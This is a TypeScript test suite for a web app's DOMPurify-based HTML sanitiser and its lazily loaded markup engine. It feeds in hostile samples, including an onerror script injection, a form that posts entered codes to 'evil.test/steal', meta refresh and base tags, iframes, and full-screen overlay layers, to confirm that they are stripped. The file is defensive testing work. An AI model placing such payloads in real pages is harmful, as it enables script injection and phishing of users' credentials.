// @vitest-environment jsdom
import DOMPurify from 'dompurify';
import { beforeAll, describe, expect, it, vi } from 'vitest';
import { createApp, defineComponent, h, nextTick } from 'vue';
import { FSFormat } from './fs-formatters';
import { FORBIDDEN_ATTRIBUTES, FORBIDDEN_TAGS, MARKUP_CLASS, sanitizeHtml, whenMarkupReady } from './sanitize-html';
import { sanitizeMarkup } from '@/velto-shared/velto/markup';

/** The markup modules as a cold start has them: the engine not fetched yet. */
async function coldStart() {
  vi.resetModules();
  const loader = await import('./sanitize-html');
  const { FSFormat: format } = await import('./fs-formatters');
  const { sanitizeMarkup: markup } = await import('@/velto-shared/velto/markup');
  const { loadsRequestedDuring } = await import('@/brelin-libs/js/lazy-module');
  return { ...loader, format, markup, loadsRequestedDuring };
}

const HOSTILE = '<img src="x" onerror="alert(1)"><b>Card</b>';

describe('markup before the sanitiser is in', () => {
  it('is never passed through: sanitising and markdown give nothing until the engine arrives, then the safe markup', async () => {
    const cold = await coldStart();
    // A function rather than a list, because the same four calls run twice: once before the engine
    // is in and once after.
    const outputs = () => [cold.sanitizeHtml(HOSTILE), cold.markup(HOSTILE), cold.format.toHTML(HOSTILE), cold.format.mdHilight('**Lunch**')];
    expect(cold.markupEngine.ready).toBe(false);
    expect(outputs()).toEqual(['', '', '', '']);

    await cold.whenMarkupReady();
    const [sanitised, markup, markdown, lunch] = outputs();
    for (const html of [sanitised, markup, markdown]) {
      expect(html).toContain('<b>Card</b>');
      expect(html).not.toContain('onerror');
    }
    expect(lunch).toContain('<strong>Lunch</strong>');
  });

  it('lets text without markup through at once, the same before and after', async () => {
    const cold = await coldStart();
    const plain = ['Lunch & dinner for 2 > 1', 'العربية', ''];
    // Kept for the comparison at the end of the test: text that changed once the engine arrived
    // would visibly change on a page already shown.
    const before = plain.map(cold.sanitizeHtml);
    expect(before).toEqual(plain);
    expect(cold.awaitsMarkupEngine(plain)).toBe(false);
    // One text with markup among plain ones is enough to make the whole list wait.
    expect(cold.awaitsMarkupEngine([...plain, '<b>x</b>'])).toBe(true);
    await cold.whenMarkupReady();
    expect(plain.map(cold.sanitizeHtml)).toEqual(before);
  });

  it('records the engine as wanted by a render that asked for it, and renders that again once it is in', async () => {
    const cold = await coldStart();
    const Page = defineComponent({ render: () => h('div', { innerHTML: cold.format.toHTML(HOSTILE) }) });
    const host = document.createElement('div');
    const app = createApp(Page);
    // Mounting renders synchronously, so the request falls within the recording; a read after the
    // callback returns would not be collected.
    const [, requested] = cold.loadsRequestedDuring(() => app.mount(host));
    expect(host.innerHTML).toBe('<div></div>');
    expect(requested).not.toBeNull();

    // The order matters: this wait ends once the engine has arrived, which queues the new render,
    // and `nextTick` then waits until that render has reached the DOM.
    await requested;
    await nextTick();
    expect(host.querySelector(`.${cold.MARKUP_CLASS} b`)?.textContent).toBe('Card');
    // Holds whether the image was removed altogether or kept without its handler; both end up as
    // null.
    expect(host.querySelector('img')?.getAttribute('onerror') ?? null).toBeNull();
    // with the engine in, a render asks for nothing
    expect(cold.loadsRequestedDuring(() => cold.format.toHTML(HOSTILE))[1]).toBeNull();
    app.unmount();
  });
});

/** What is left of the markup once sanitised, parsed back. */
function parsed(html: string): HTMLElement {
  // Querying a parsed tree finds tags and attributes however the string quotes or orders them. The
  // element is never attached to the document.
  const host = document.createElement('div');
  host.innerHTML = html;
  return host;
}

describe('the app’s one sanitiser setting', () => {
  // Loads the engine for the statically imported modules, which the cold starts above do not
  // share. Before it is in, sanitising markup gives an empty string, and there would be no output
  // to examine.
  beforeAll(whenMarkupReady);

  it.each([
    ['a form that posts elsewhere', '<form action="https://evil.test/steal" method="post"><input name="code"><button>Activate</button></form>'],
    ['a field planted in a prompt’s text', 'Your mobile <input autofocus id="fs-prompt-field-1">'],
    ['a select and a text area', '<select><option>1</option></select><textarea>x</textarea>'],
    ['a style sheet', '<style>.dialog-button{display:none}</style>Text'],
    ['a full-screen layer by inline style', '<div style="position:fixed;inset:0;z-index:99999;background:red">covered</div>'],
    ['a full-screen layer by the kit’s classes', '<div class="popup-backdrop backdrop-in">covered</div>'],
    ['links, metas and bases', '<link rel="stylesheet" href="//x.test/a.css"><meta http-equiv="refresh" content="0;url=//x.test"><base href="//x.test/">'],
    ['frames and objects', '<iframe src="//x.test"></iframe><object data="x"></object><embed src="x"><frameset></frameset>'],
    ['elements that take focus', '<a href="#" tabindex="1" autofocus accesskey="s">x</a><div contenteditable="true">y</div><dialog open>z</dialog>'],
    ['the kit’s data attributes', '<a href="#" data-popup=".login" data-panel="left">open</a>'],
  ])('leaves no trace of %s', (_case, markup) => {
    // Each sample goes through all three ways markup can take, so the one setting has to hold for
    // the direct call, the shared helper and the markdown formatter alike.
    for (const html of [sanitizeHtml(markup), sanitizeMarkup(markup), FSFormat.toHTML(markup)]) {
      const host = parsed(html);
      for (const tag of FORBIDDEN_TAGS) expect(host.querySelector(tag), `${tag} in ${html}`).toBeNull();
      for (const attribute of FORBIDDEN_ATTRIBUTES) {
        // the markdown box's own class is the one class allowed through
        const carriers = [...host.querySelectorAll(`[${attribute}]`)].filter((el) => !(attribute === 'class' && el.className === MARKUP_CLASS));
        expect(carriers, `${attribute} in ${html}`).toEqual([]);
      }
      expect(host.querySelector('[data-popup], [data-panel]')).toBeNull();
    }
  });

  it('keeps the markup that formats text, links included', () => {
    expect(sanitizeHtml('<b>Card</b> <em>expired</em><br><a href="https://tavrin.test/renew">Renew</a> <span dir="ltr">+971</span>')).toBe(
      '<b>Card</b> <em>expired</em><br><a href="https://tavrin.test/renew">Renew</a> <span dir="ltr">+971</span>',
    );
  });

  it('keeps the backend’s ids apart from the app’s own', () => {
    // The prefix keeps a look-up of the app's own `fs-prompt-field-1` from finding an element that
    // came with the backend's text.
    expect(parsed(sanitizeHtml('<span id="fs-prompt-field-1">x</span>')).querySelector('span')?.id).toBe('user-content-fs-prompt-field-1');
  });

  it('is the setting of the shared DOMPurify instance too', () => {
    // No options are passed, so the result rests on the configuration set on the shared instance
    // when the engine module loaded. The form goes with its input, and the paragraph stays but
    // loses its style and class.
    expect(DOMPurify.sanitize('<form><input></form><p style="color:red" class="x">t</p>')).toBe('<p>t</p>');
  });

  it('puts rendered markdown in its containing box, and nothing for no text', () => {
    const box = parsed(FSFormat.toHTML('**Lunch** for two')).firstElementChild;
    expect(box?.className).toBe(MARKUP_CLASS);
    expect(box?.innerHTML).toContain('<strong>Lunch</strong>');
    // Empty text gives an empty string, not an empty box.
    expect(FSFormat.toHTML('')).toBe('');
  });
});
